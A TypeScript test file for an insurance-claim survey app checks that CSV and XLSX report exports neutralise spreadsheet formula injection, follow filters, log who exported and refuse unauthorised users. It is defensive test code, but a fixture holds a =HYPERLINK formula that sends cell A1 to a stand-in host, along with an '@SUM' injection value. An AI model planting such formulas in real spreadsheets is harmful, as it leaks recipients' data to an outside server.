import { parse } from 'csv-parse/sync';
import ExcelJS from 'exceljs';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { createUser } from '../src/services/auth/users.ts';
import type { TestServer } from './helpers.ts';
import { assignments, post, startServer } from './helpers.ts';

const REVIEWER = { email: 'peninjau@varenta.test', password: 'peninjau-password-3' };
const COORDINATOR = { email: 'koordinator@varenta.test', password: 'koordinator-password-4' };
/** A finding a spreadsheet would take for a formula if it were written as it stands. */
const FORMULA = '=HYPERLINK("http://contoh.test/?x="&A1,"klik")';

let s: TestServer;
let demo: string;
let reviewer: string;
let coordinator: string;
/** An assignment of the demo surveyor with two versions: the first returned, the second approved. */
let twice: number;

function report(overrides: Record<string, unknown> = {}) {
  return {
    is_kendala: false,
    uraian_kejadian: 'Debitur meninggal di rumah sakit.',
    interview_data: [],
    keterangan_tambahan: '',
    analisa_fakta: 'Sesuai dokumen.',
    analisa_perbankan: 'Lancar.',
    usia_saat_akad: '45 Tahun (Estimasi)',
    is_usia_eligible: true,
    is_expired_claim: false,
    rekomendasi_status: 'Layak',
    catatan_rekomendasi: 'Layak dibayar.',
    lat_survey: -6.9147,
    long_survey: 107.6098,
    supporting_photo_paths: [],
    ...overrides,
  };
}

async function fetchExport(route: string, token: string) {
  const res = await fetch(`${s.url}${route}`, { headers: { authorization: `Bearer ${token}` } });
  return { res, bytes: Buffer.from(await res.arrayBuffer()) };
}

beforeAll(async () => {
  s = await startServer();
  await createUser(s.app.db, { name: 'Rina Peninjau', ...REVIEWER, role: 'reviewer' });
  await createUser(s.app.db, { name: 'Kiki Koordinator', ...COORDINATOR, role: 'coordinator' });
  demo = await s.login();
  reviewer = await s.login(REVIEWER);
  coordinator = await s.login(COORDINATOR);
  twice = (await assignments(s, demo)).find((a) => a.result === null)!.id;
  const submit = (body: unknown) => post(s, `/api/assignments/${twice}/submit`, body, demo);
  expect((await submit(report({ base_version: null, analisa_fakta: FORMULA }))).status).toBe(200);
  const verdict = (body: unknown) => post(s, `/api/review/reports/${twice}`, body, reviewer);
  await verdict({ version: 1, state: 'needs_correction', note: '@SUM(1+1)' });
  expect((await submit(report({ base_version: 1, analisa_fakta: '-1 diperbaiki' }))).status).toBe(
    200,
  );
  await verdict({ version: 2, state: 'approved' });
});
afterAll(() => s.close());

type Row = Record<string, string>;

const csvRows = (bytes: Buffer): Row[] =>
  parse(bytes.toString('utf8'), { columns: true, bom: true }) as Row[];

async function xlsxRows(bytes: Buffer): Promise<Row[]> {
  const workbook = new ExcelJS.Workbook();
  await workbook.xlsx.load(bytes as unknown as ArrayBuffer);
  const sheet = workbook.getWorksheet('Laporan')!;
  const header = (sheet.getRow(1).values as unknown[]).slice(1).map(String);
  const rows: Row[] = [];
  sheet.eachRow((row, n) => {
    if (n === 1) return;
    const values = (row.values as unknown[]).slice(1);
    rows.push(
      Object.fromEntries(
        header.map((h, i) => {
          const v = values[i];
          return [h, v instanceof Date ? v.toISOString() : v === undefined ? '' : String(v)];
        }),
      ),
    );
  });
  return rows;
}

describe('the reports as a sheet', () => {
  it.each([
    ['csv', csvRows],
    ['xlsx', xlsxRows],
  ] as const)('%s: one row per version, findings and verdicts kept inert', async (format, read) => {
    const { res, bytes } = await fetchExport(`/api/exports/reports.${format}`, reviewer);
    expect(res.status).toBe(200);
    expect(res.headers.get('content-disposition')).toMatch(
      new RegExp(`attachment; filename="laporan-\\d{4}-\\d{2}-\\d{2}\\.${format}"`),
    );
    const rows = await read(bytes);
    const mine = rows.filter((r) => r['ID Penugasan'] === String(twice));
    expect(mine.map((r) => r['Versi'])).toEqual(['1', '2']);
    expect(mine[0]).toMatchObject({
      'Analisa Fakta': `'${FORMULA}`,
      'Status Tinjauan': 'Perlu Perbaikan',
      'Catatan Tinjauan': "'@SUM(1+1)",
      Peninjau: 'Rina Peninjau',
      Surveyor: 'Budi Santoso',
      'Catatan Rekomendasi': 'Layak dibayar.',
      'Terdapat Kendala': 'Tidak',
    });
    expect(mine[1]).toMatchObject({
      'Analisa Fakta': "'-1 diperbaiki",
      'Status Tinjauan': 'Disetujui',
      'Catatan Tinjauan': '',
    });
    expect(mine[1]!['Ditinjau (UTC)']).toMatch(/^\d{4}-\d{2}-\d{2}T/);
    // No text cell anywhere starts a formula.
    for (const row of rows)
      for (const value of Object.values(row)) expect(value).not.toMatch(/^[=+@\t\r]/);
  });

  it('follows the console filter, and is written in the audit log with who exported', async () => {
    const approved = csvRows(
      (await fetchExport('/api/exports/reports.csv?state=approved', coordinator)).bytes,
    );
    expect(approved.some((r) => r['ID Penugasan'] === String(twice))).toBe(true);
    expect(approved.every((r) => r['Status Tinjauan'] !== 'Menunggu')).toBe(true);
    const waiting = csvRows(
      (await fetchExport('/api/exports/reports.csv?state=waiting', coordinator)).bytes,
    );
    expect(waiting.some((r) => r['ID Penugasan'] === String(twice))).toBe(false);
    const none = csvRows(
      (await fetchExport(`/api/exports/reports.csv?q=${encodeURIComponent('tidak ada')}`, reviewer))
        .bytes,
    );
    expect(none).toEqual([]);

    const events = await s.app.db
      .selectFrom('audit_events')
      .select(['actor_role', 'details'])
      .where('action', '=', 'reports.exported')
      .orderBy('seq')
      .execute();
    expect(events.map((e) => [e.actor_role, JSON.parse(e.details)])).toContainEqual([
      'coordinator',
      {
        format: 'csv',
        state: 'approved',
        searched: false,
        reports: new Set(approved.map((r) => r['ID Penugasan'])).size,
      },
    ]);
  });

  it.each([
    ['a surveyor', () => demo, 403],
    ['no session', () => '', 401],
  ])('refuses %s', async (_who, token, status) => {
    for (const format of ['csv', 'xlsx']) {
      const res = await fetch(`${s.url}/api/exports/reports.${format}`, {
        headers: token() === '' ? {} : { authorization: `Bearer ${token()}` },
      });
      expect(res.status).toBe(status);
    }
  });

  it('answers a bad filter with 422', async () => {
    expect((await fetchExport('/api/exports/reports.csv?state=lain', reviewer)).res.status).toBe(
      422,
    );
  });
});
